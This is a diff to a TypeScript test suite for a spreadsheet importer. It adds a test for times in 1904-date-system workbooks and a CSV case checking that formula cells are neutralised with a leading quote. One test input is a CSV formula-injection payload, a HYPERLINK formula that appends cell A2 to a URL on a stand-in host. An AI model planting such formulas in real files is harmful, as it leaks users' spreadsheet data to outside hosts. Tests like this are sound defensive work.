@@ -82,6 +82,16 @@ describe('import of .xlsx quirks', () => {
     expect(sheet!.styles[0]?.style.fmt).toBe('date');
   });
 
+  it.each(['xlsx', 'xls'] as const)('keeps a time alone in a 1904-system .%s as a time, not a day of 1904', async (kind) => {
+    const file = sheetJsFixture(`times.${kind}`, kind === 'xls' ? 'biff8' : 'xlsx', (wb) => {
+      const ws = XLSX.utils.aoa_to_sheet([[{ t: 'n', v: 0.75, z: 'hh:mm' }, { t: 'n', v: 43844.5, z: 'yyyy-mm-dd hh:mm' }]]);
+      XLSX.utils.book_append_sheet(wb, ws, 'Times');
+      wb.Workbook = { WBProps: { date1904: true } };
+    });
+    const [sheet] = await importSheets(file);
+    expect(sheet!.rows[0]).toEqual(['0.75', '45306.5']);
+  });
+
   it('reads a formula as its raw text, styles, merges, and reports sheets beyond 26', async () => {
     const file = await xlsxFixture((wb) => {
       for (let i = 1; i <= 30; i++) wb.addWorksheet(`S${i}`);
@@ -138,6 +148,8 @@ describe('import of other formats', () => {
   it('.csv drops trailing empty lines and keeps quotes and line breaks; .tsv splits at tabs', async () => {
     const [csv] = await importSheets(fileOf('a.csv', 'x,"say ""hi""","two\nlines"\n1,2,3\n\n\n'));
     expect(csv!.rows).toEqual([['x', 'say "hi"', 'two\nlines'], ['1', '2', '3']]);
+    const [formulas] = await importSheets(fileOf('f.csv', '"=HYPERLINK(""http://x/?""&A2,""x"")",=1+2,\'kept,12\n'));
+    expect(formulas!.rows).toEqual([["'=HYPERLINK(\"http://x/?\"&A2,\"x\")", "'=1+2", "''kept", '12']]);
     const [tsv] = await importSheets(fileOf('a.tsv', 'a\tb,c\n1\t2\n'));
     expect(tsv!.rows).toEqual([['a', 'b,c'], ['1', '2']]);
   });
